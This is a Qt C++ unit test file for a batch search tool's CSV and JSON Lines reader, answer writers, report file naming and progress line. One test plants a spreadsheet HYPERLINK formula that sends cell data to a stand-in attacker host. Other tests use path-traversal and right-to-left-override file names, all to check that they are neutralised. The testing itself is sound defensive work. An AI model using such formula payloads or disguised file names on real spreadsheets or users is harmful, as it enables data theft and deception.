// The pieces of a batch in-process: lines and CSV records as spreadsheets
// write them, the criterion names, report file names and the progress line.

#include "tests/support/catalogue_writer.h"
#include "tests/support/result_builders.h"
#include "tools/search-tool/batch_answer.h"
#include "tools/search-tool/batch_progress.h"
#include "tools/search-tool/batch_reader.h"
#include "tools/search-tool/request_fields.h"

#include <QBuffer>
#include <QJsonDocument>
#include <QTemporaryDir>
#include <QtTest>

namespace {

// Tests the batch search pieces in-process, without running a tool. The pieces are BatchRowReader
// over CSV and JSON Lines input, ReadJsonLinesRow for single lines, MakeSearchInputs for criterion
// lists, BatchReportFileName, the CSV and JSON answer writers, and BatchProgressText. ReadAll
// wraps the bytes in a QBuffer and calls start() once to read the header, then next() until it
// returns false. A header error stops reading and is handed back through headerError with no rows.
// Each BatchRow carries the line its record starts on, together with parsed Inputs or, for a bad
// record, an Error text; most checks look at these.
QList<BatchRow> ReadAll(const QByteArray& bytes, BatchFormat format,
                        QString* headerError = nullptr) {
    QBuffer buffer;
    buffer.setData(bytes);
    buffer.open(QIODevice::ReadOnly);
    BatchRowReader reader(buffer, format);
    QList<BatchRow> rows;
    if (const auto error = reader.start()) {
        if (headerError)
            *headerError = *error;
        return rows;
    }
    BatchRow row;
    while (reader.next(row))
        rows << row;
    return rows;
}

} // namespace

class BatchReaderTest : public QObject {
    Q_OBJECT
private slots:
    void csvRecordsAcrossLines() {
        // A quoted field spans lines; a lone CR ends a line too; a quote never
        // closed runs to the end of the input, as a spreadsheet reads it, and
        // costs one error row.
        const QByteArray csv = "address;group\r\n"
                               "\"двор \"\"А\"\"\r\nкорпус 2\";full\r\n"
                               "5\" wide;full\n"
                               "\"Мира\", 7;full\r"
                               "Mac;full\r"
                               "\"open;full\n"
                               "last;full";
        const QList<BatchRow> rows = ReadAll(csv, BatchFormat::Csv);
        QCOMPARE(rows.size(), 5);
        QCOMPARE(rows[0].Line, 2);
        // Doubled quotes inside a quoted field become one quote, and the CRLF inside it becomes a
        // single LF.
        QCOMPARE(rows[0].Address, QStringLiteral("двор \"А\"\nкорпус 2"));
        QVERIFY(rows[0].Inputs);
        QCOMPARE(rows[1].Line, 4);
        QCOMPARE(rows[1].Address, QStringLiteral("5\" wide"));
        // Text after a closing quote is never guessed at: one usage row.
        QCOMPARE(rows[2].Line, 5);
        QVERIFY(rows[2].Error.contains("после закрывающей кавычки"));
        QCOMPARE(rows[3].Line, 6);
        QCOMPARE(rows[3].Address, QStringLiteral("Mac"));
        QCOMPARE(rows[4].Line, 7);
        QVERIFY(rows[4].Error.contains("не закрыт"));
    }

    void overlongRecordIsOneRow_data() {
        QTest::addColumn<QByteArray>("field"); // the over-long quoted field of row 2
        QTest::addColumn<qint64>("lines");     // the lines it spans
        // 1,2 MB over 600 000 lines: every line short, the record too long.
        QTest::newRow("many short lines") << QByteArray("x\n").repeated(600000) << qint64(600000);
        // 1048676 bytes on a single line, so the record is too long without any line end.
        QTest::newRow("one long line") << QByteArray((1 << 20) + 100, 'x') << qint64(0);
        // Separators, quotes and line ends inside the runaway field, past
        // the point where it grows too long, must not end it early.
        QTest::newRow("quotes and separators past the bound")
            << QByteArray((1 << 20), 'y') + "\"\";full\n\"\"\n;;" << qint64(2);
    }
    void overlongRecordIsOneRow() {
        QFETCH(QByteArray, field);
        QFETCH(qint64, lines);
        const QByteArray csv = "address;group\n\"" + field + "\";full\nпоследний;full\n";
        const QList<BatchRow> rows = ReadAll(csv, BatchFormat::Csv);
        QCOMPARE(rows.size(), 2);
        QCOMPARE(rows[0].Line, 2);
        // The whole overlong record becomes one error row, not a run of rows made from its pieces.
        QVERIFY(rows[0].Error.contains("строка длиннее"));
        QCOMPARE(rows[1].Line, 3 + lines);
        QCOMPARE(rows[1].Address, QStringLiteral("последний"));
        QVERIFY(rows[1].Inputs);
    }

    void jsonLinesLines() {
        // A byte order mark only at the start, CRLF, a runaway line cut
        // short, blank lines skipped, a last line without its end.
        const QByteArray text = "\xEF\xBB\xBF{\"group\":\"full\"}\r\n"
                                "  \t\r\n"
                                "\xEF\xBB\xBF{}\n" +
                                QByteArray(MaxBatchRecordBytes + 10, ' ') + "x\n" +
                                "{\"address\":\"конец\"}";
        const QList<BatchRow> rows = ReadAll(text, BatchFormat::JsonLines);
        QCOMPARE(rows.size(), 4);
        QCOMPARE(rows[0].Line, 1);
        QVERIFY(rows[0].Inputs);
        QCOMPARE(rows[0].Inputs->CriteriaGroup, int(FullGroup));
        QCOMPARE(rows[1].Line, 3);
        QVERIFY(rows[1].Inputs); // Qt's JSON reader takes a mark before an object
        QCOMPARE(rows[2].Line, 4);
        QVERIFY(rows[2].Error.contains("длиннее"));
        QCOMPARE(rows[3].Line, 5);
        QCOMPARE(rows[3].Address, QStringLiteral("конец"));
    }

    // Each row is one JSON line and the prefix its error must start with.
    void jsonValueTypes_data() {
        QTest::addColumn<QByteArray>("line");
        QTest::addColumn<QString>("error"); // empty: the row reads
        // Every accepted key at once, with values as text and flags as booleans.
        QTest::newRow("every key")
            << QByteArray(
                   "{\"id\":1,\"address\":\"a\",\"group\":\"special\",\"subject\":\"owner\","
                   "\"slope\":\"1\","
                   "\"volume\":\"1\",\"thickness\":\"1\",\"cost\":\"1\",\"temperature\":\"1\","
                   "\"wear\":\"1\","
                   "\"open-fire\":true,\"weighting\":false,\"power-supply\":true,\"tables\":true}")
            << QString();
        QTest::newRow("number for a text")
            << QByteArray("{\"volume\":300}") << "поле «volume» должно быть строкой";
        QTest::newRow("text for a flag") << QByteArray("{\"weighting\":\"true\"}")
                                         << "поле «weighting» должно быть true или false";
        QTest::newRow("null flag")
            << QByteArray("{\"tables\":null}") << "поле «tables» должно быть true или false";
        // An id may be a string or a number, nothing else.
        QTest::newRow("object id")
            << QByteArray("{\"id\":{}}") << "поле «id» должно быть строкой или числом";
        // The catalogue is not chosen per row, so this key counts as unknown.
        QTest::newRow("per-row catalogue")
            << QByteArray("{\"catalogue\":\"x\"}") << "неизвестное поле «catalogue»";
        // Group and subject are checked together, with the same wording as the command-line
        // option.
        QTest::newRow("subject without special")
            << QByteArray("{\"group\":\"full\",\"subject\":\"owner\"}")
            << "--subject задается только вместе с --group special";
        // QJsonDocument accepts only an object or an array at the top, so the array parses but is
        // no object, while the bare string fails to parse at all.
        QTest::newRow("array") << QByteArray("[]") << "строка — не объект JSON";
        QTest::newRow("string") << QByteArray("\"roof\"") << "строка не читается как JSON";
    }
    void jsonValueTypes() {
        QFETCH(QByteArray, line);
        QFETCH(QString, error);
        // The line number is passed in and echoed back, so 9 is arbitrary.
        const auto row = ReadJsonLinesRow(line, 9);
        QVERIFY(row);
        QCOMPARE(row->Line, 9);
        // startsWith with an empty prefix always holds, so for clean rows the Inputs check below
        // is what proves the row was read.
        QVERIFY2(row->Error.startsWith(error), qPrintable(row->Error));
        QCOMPARE(bool(row->Inputs), error.isEmpty());
    }

    void csvFlagsAndHeader_data() {
        QTest::addColumn<QByteArray>("csv");
        QTest::addColumn<int>("fire"); // -1: the row has an error
        // Accepted spellings are 1/0, да/нет and true/false in any case, with spaces trimmed; an
        // empty cell or a missing column means 0; anything else, such as yes or 2, is an error.
        QTest::newRow("1") << QByteArray("open-fire\n1\n") << 1;
        QTest::newRow("0") << QByteArray("open-fire\n0\n") << 0;
        QTest::newRow("да") << QByteArray("open-fire\nДа\n") << 1;
        QTest::newRow("нет") << QByteArray("open-fire\nНЕТ\n") << 0;
        QTest::newRow("TRUE") << QByteArray("open-fire\nTRUE\n") << 1;
        QTest::newRow("padded false") << QByteArray("open-fire;group\n false ;full\n") << 0;
        QTest::newRow("empty") << QByteArray("group;open-fire\nfull;\n") << 0;
        QTest::newRow("missing column") << QByteArray("group\nfull\n") << 0;
        QTest::newRow("yes") << QByteArray("open-fire\nyes\n") << -1;
        QTest::newRow("2") << QByteArray("open-fire\n2\n") << -1;
        // The header's separator is detected, so a comma works as well as a semicolon, and header
        // names are trimmed.
        QTest::newRow("comma header") << QByteArray("group,open-fire\nfull,1\n") << 1;
        QTest::newRow("padded header") << QByteArray(" group ; open-fire \nfull;1\n") << 1;
    }
    void csvFlagsAndHeader() {
        QFETCH(QByteArray, csv);
        QFETCH(int, fire);
        const QList<BatchRow> rows = ReadAll(csv, BatchFormat::Csv);
        QCOMPARE(rows.size(), 1);
        // Maps the result to the flag, or to -1 when the row has no Inputs.
        QCOMPARE(rows[0].Inputs ? int(rows[0].Inputs->OpenFireAllowed) : -1, fire);
    }

    // internal and external are comma lists of names or indices; sameByIndex gives the same choice
    // as indices, internal before the bar and external after it.
    void criterionNamesEqualIndices_data() {
        QTest::addColumn<QString>("internal");
        QTest::addColumn<QString>("external");
        QTest::addColumn<QString>("sameByIndex"); // empty: refused
        // The ten internal names in this order stand for indices 0 to 9, and the five external
        // names for 0 to 4.
        QTest::newRow("all internal names") << "cost,labour,injury,reliability,waste,pollution,"
                                               "fire,durability,aesthetics,reflectance"
                                            << ""
                                            << "0,1,2,3,4,5,6,7,8,9|";
        QTest::newRow("all external names") << "cost"
                                            << "rain,power,defects,supply,drainage"
                                            << "0|0,1,2,3,4";
        // durability is index 7 and drainage index 4, so names and numbers may be mixed in one
        // list.
        QTest::newRow("names and indices mixed") << "9,durability"
                                                 << "1,drainage"
                                                 << "7,9|1,4";
        // Names are checked per side, exactly in case and without padding; any miss refuses the
        // whole request.
        QTest::newRow("external name as internal") << "rain"
                                                   << ""
                                                   << "";
        QTest::newRow("internal name as external") << ""
                                                   << "cost"
                                                   << "";
        QTest::newRow("capital letter") << "Cost"
                                        << ""
                                        << "";
        QTest::newRow("padded name") << " cost"
                                     << ""
                                     << "";
    }
    void criterionNamesEqualIndices() {
        QFETCH(QString, internal);
        QFETCH(QString, external);
        QFETCH(QString, sameByIndex);
        SearchRequestFields byName;
        // Both requests use the same group, so only the lists differ between them.
        byName.Group = "selective";
        byName.Internal = internal;
        byName.External = external;
        const auto named = MakeSearchInputs(byName);
        // A refused request comes back as a QString error instead of SearchInputs.
        if (sameByIndex.isEmpty()) {
            QVERIFY(std::holds_alternative<QString>(named));
            return;
        }
        SearchRequestFields byIndex = byName;
        byIndex.Internal = sameByIndex.section('|', 0, 0);
        byIndex.External = sameByIndex.section('|', 1, 1);
        const auto indexed = MakeSearchInputs(byIndex);
        QVERIFY(std::holds_alternative<SearchInputs>(named));
        QVERIFY(std::holds_alternative<SearchInputs>(indexed));
        // Names and indices must set exactly the same ticks on both sides.
        QCOMPARE(std::get<SearchInputs>(named).InternalTicks,
                 std::get<SearchInputs>(indexed).InternalTicks);
        QCOMPARE(std::get<SearchInputs>(named).ExternalTicks,
                 std::get<SearchInputs>(indexed).ExternalTicks);
    }

    void reportFileNames_data() {
        QTest::addColumn<qint64>("line");
        QTest::addColumn<QString>("address");
        QTest::addColumn<QString>("name");
        // The line number is padded to four digits and joined to the address by a hyphen; with no
        // address the hyphen is dropped as well.
        QTest::newRow("plain") << qint64(7) << "ул. Мира, д. 2"
                               << "0007-ул. Мира, д. 2.pdf";
        QTest::newRow("no address") << qint64(12) << ""
                                    << "0012.pdf";
        // Longer numbers are written whole, not cut.
        QTest::newRow("line beyond four digits") << qint64(123456) << "x"
                                                 << "123456-x.pdf";
        // Slash, backslash, quote, angle brackets, pipe, star, question mark and colon each become
        // an underscore while dots stay, so ../ turns into .._ and no directory part remains.
        QTest::newRow("path and shell characters") << qint64(1) << "../д. 5/7 \"А\" <b>|*?:\\"
                                                   << "0001-.._д. 5_7 _А_ _b______.pdf";
        // Control characters, DEL included, also become underscores.
        QTest::newRow("line ends and tabs") << qint64(1) << "a\nb\tc\x7f"
                                            << "0001-a_b_c_.pdf";
        // 300 ж are cut to 100 characters; in the next row 82 × 3 bytes of € plus the 9 bytes of
        // 0001- and .pdf make 255.
        QTest::newRow("long address cut")
            << qint64(1) << QString(300, u'ж') << "0001-" + QString(100, u'ж') + ".pdf";
        // 100 × "€" is 300 bytes: cut by bytes to a name of at most 255.
        QTest::newRow("cut by bytes")
            << qint64(1) << QString(100, u'€') << "0001-" + QString(82, u'€') + ".pdf";
        // The right-to-left override is removed, not replaced, so the name reads in stored order
        // and really ends in .pdf.
        QTest::newRow("bidirectional override left out")
            << qint64(3) << QString::fromUtf16(u"Счёт\u202Efdp.exe") << "0003-Счётfdp.exe.pdf";
        // Marks, isolates, the byte order mark and the soft hyphen are removed without leaving
        // underscores.
        QTest::newRow("other invisible format characters left out")
            << qint64(3) << QString::fromUtf16(u"\u200Fдом\u2066 5\u2069\uFEFF\u00AD")
            << "0003-дом 5.pdf";
    }
    void reportFileNames() {
        QFETCH(qint64, line);
        QFETCH(QString, address);
        QFETCH(QString, name);
        QCOMPARE(BatchReportFileName(line, address), name);
    }

    // Each id must come back byte for byte as written in the input, not as a converted number.
    void numberIdsEchoedExactly_data() {
        QTest::addColumn<QByteArray>("line");
        QTest::addColumn<QByteArray>("id"); // as the answer must write it
        // Twenty digits exceed the signed 64-bit range, and 9007199254740993 is 2^53 + 1, which a
        // double cannot hold, so both survive only as the original text.
        QTest::newRow("twenty digits")
            << QByteArray("{\"id\":12345678901234567890}") << QByteArray("12345678901234567890");
        QTest::newRow("trailing zero") << QByteArray("{\"id\": 1.50 }") << QByteArray("1.50");
        QTest::newRow("exponent") << QByteArray("{\"group\":\"x\",\"id\":1E2}")
                                  << QByteArray("1E2");
        QTest::newRow("negative zero") << QByteArray("{\"id\":-0}") << QByteArray("-0");
        QTest::newRow("escaped key, other values around")
            << QByteArray("{\"address\":\"\\\"id\\\":1\",\"\\u0069d\":9007199254740993,\"group\":"
                          "\"full\"}")
            << QByteArray("9007199254740993");
    }
    void numberIdsEchoedExactly() {
        QFETCH(QByteArray, line);
        QFETCH(QByteArray, id);
        const auto row = ReadJsonLinesRow(line, 1);
        QVERIFY(row);
        // The JSON answer writes the id unquoted and followed by a comma; the CSV answer puts it
        // right after the line number.
        QVERIFY(BatchJsonLine(*row, nullptr).contains("\"id\":" + id + ","));
        QVERIFY(BatchCsvRow(*row, nullptr).startsWith("1;" + id + ";"));
        // Writing raw number text must still leave a document Qt can parse.
        const QJsonDocument answer = QJsonDocument::fromJson(BatchJsonLine(*row, nullptr));
        QVERIFY(answer.isObject());
    }

    void fullStopInNumbers() {
        // A sheet saved where the full stop is the decimal separator.
        const QList<BatchRow> rows =
            ReadAll("slope,volume,group\n2.5,300.5,full\n", BatchFormat::Csv);
        QCOMPARE(rows.size(), 1);
        QVERIFY(rows[0].Inputs);
        // The header uses commas, so the comma separates fields here; the full stop is turned into
        // a comma in the kept text, so 2.5 becomes 2,5.
        QCOMPARE(rows[0].Inputs->SlopeText, QStringLiteral("2,5"));
        QCOMPARE(rows[0].Inputs->RepairVolumeText, QStringLiteral("300,5"));
    }

    void answersNeverOpenAsFormulas() {
        // What a row or a hostile catalogue puts into a cell reaches a
        // spreadsheet as text; the numbers stay numbers.
        BatchRow row;
        row.Line = 2;
        row.Id = QStringLiteral("+A1");
        row.Address = QStringLiteral("=HYPERLINK(\"http://attacker.example/?\"&A1;\"Нажмите\")");
        BatchOutcome outcome;
        outcome.Inputs.Address = row.Address;
        TSearchResult result = RankedResult(2);
        result.Ranked[0].Name = "@SUM(A1:A9)";
        result.Ranked[1].Name = "-1+1";
        outcome.State.Result = result;
        outcome.Outcome.Kind = SearchOutcomeKind::Result;
        const QByteArray line = BatchCsvRow(row, &outcome);
        // Each text cell starting with +, =, @ or - gets a leading apostrophe; the address also
        // holds ; and quotes, so it is quoted with its inner quotes doubled.
        QVERIFY2(line.startsWith("2;'+A1;\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1;"
                                 "\"\"Нажмите\"\")\";result;"),
                 line.constData());
        // Ranked names get the apostrophe too, while the score cells between them stay numbers
        // with a decimal comma.
        QVERIFY2(line.contains(";'@SUM(A1:A9);0,51;'-1+1;0,52;"), line.constData());

        row.Id = QStringLiteral("-7"); // a plain number is no formula
        row.Error = QStringLiteral("@bad");
        const QByteArray usage = BatchCsvRow(row, nullptr);
        QVERIFY2(usage.startsWith("2;-7;"), usage.constData());
        // A usage row writes its error after the kind, prefixed the same way.
        QVERIFY2(usage.contains(";usage;'@bad;"), usage.constData());
    }

    void progressLine_data() {
        // The arguments are rows done, total rows (zero when unknown) and seconds so far.
        QTest::addColumn<qint64>("done");
        QTest::addColumn<qint64>("total");
        QTest::addColumn<double>("seconds");
        QTest::addColumn<QString>("line");
        QTest::newRow("total unknown")
            << qint64(1500) << qint64(0) << 0.5 << "1500 rows  3000 rows/s";
        // The bar has 30 cells and 100/300 fills 10 of them; 100 rows in 2 s is 50 rows/s, and the
        // 200 rows left take 4 s at that rate, shown as 0:04.
        QTest::newRow("a third")
            << qint64(100) << qint64(300) << 2.0
            << "[##########....................] 100/300  50 rows/s  0:04 left";
        // 99999 rows left at 1 row/s take 99999 s, which is 27 h 46 min 39 s; hours past a day are
        // not folded into days.
        QTest::newRow("hours left")
            << qint64(1) << qint64(100000) << 1.0
            << "[..............................] 1/100000  1 rows/s  27:46:39 left";
        // A finished run shows a full bar and no time left.
        QTest::newRow("done") << qint64(300) << qint64(300) << 3.0
                              << "[##############################] 300/300  100 rows/s";
        // Zero seconds gives 0 rows/s and no time estimate.
        QTest::newRow("nothing yet")
            << qint64(0) << qint64(10) << 0.0 << "[..............................] 0/10  0 rows/s";
    }
    void progressLine() {
        QFETCH(qint64, done);
        QFETCH(qint64, total);
        QFETCH(double, seconds);
        QFETCH(QString, line);
        QCOMPARE(BatchProgressText(done, total, seconds), line);
    }
};

QTEST_GUILESS_MAIN(BatchReaderTest)
#include "tst_batch_reader.moc"
